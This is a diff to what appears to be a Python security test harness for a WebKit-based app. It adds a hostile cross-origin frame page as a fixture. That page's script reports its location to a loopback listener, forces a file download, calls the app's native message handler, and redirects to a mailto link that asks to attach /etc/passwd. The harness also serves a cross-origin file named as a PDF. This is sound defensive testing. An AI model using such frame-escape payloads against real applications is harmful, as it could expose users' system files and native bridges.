@@ -28,14 +28,31 @@ REMOTE_PAGE = b"""<!DOCTYPE html><html><body><script>
 </script></body></html>"""
 
 
+# A page of another origin in a frame of the app's page: it tries every way out of the window.
+FRAME_PAGE = b"""<!DOCTYPE html><html><body><script>
+(function () {
+  fetch('/report/frame', { method: 'POST', body: JSON.stringify({ href: location.href }) });
+  var link = document.createElement('a');
+  link.href = URL.createObjectURL(new Blob(['written by a frame'], { type: 'text/plain' }));
+  link.download = 'from-a-frame.txt';
+  document.body.appendChild(link);
+  link.click();
+  try { window.webkit.messageHandlers.orvelPageLanguage.postMessage('fr'); } catch (e) {}
+  setTimeout(function () { location.href = 'mailto:frame@example.org?attach=/etc/passwd'; }, 300);
+})();
+</script></body></html>"""
+
+
 class Listener:
     """Loopback HTTP listener on a free port: collects (kind, data) reports from the page."""
 
     def __init__(self):
         self.reports = queue.Queue()
         self.commands = queue.Queue()
+        self.served = []
         reports = self.reports
         commands = self.commands
+        served = self.served
 
         class Handler(BaseHTTPRequestHandler):
             def log_message(self, *args):
@@ -48,7 +65,18 @@ class Listener:
                 self.end_headers()
 
             def do_GET(self):
-                if self.path == "/remote.html":
+                served.append(self.path)
+                if self.path == "/frame.html":
+                    self._headers(200, "text/html")
+                    self.wfile.write(FRAME_PAGE)
+                elif self.path == "/attachment.bin":
+                    # A download of another origin, as any server can send one.
+                    self.send_response(200)
+                    self.send_header("Content-Type", "application/octet-stream")
+                    self.send_header("Content-Disposition", 'attachment; filename="report.pdf"')
+                    self.end_headers()
+                    self.wfile.write(b"written by another origin\n")
+                elif self.path == "/remote.html":
                     self._headers(200, "text/html")
                     self.wfile.write(REMOTE_PAGE)
                 elif self.path == "/control":
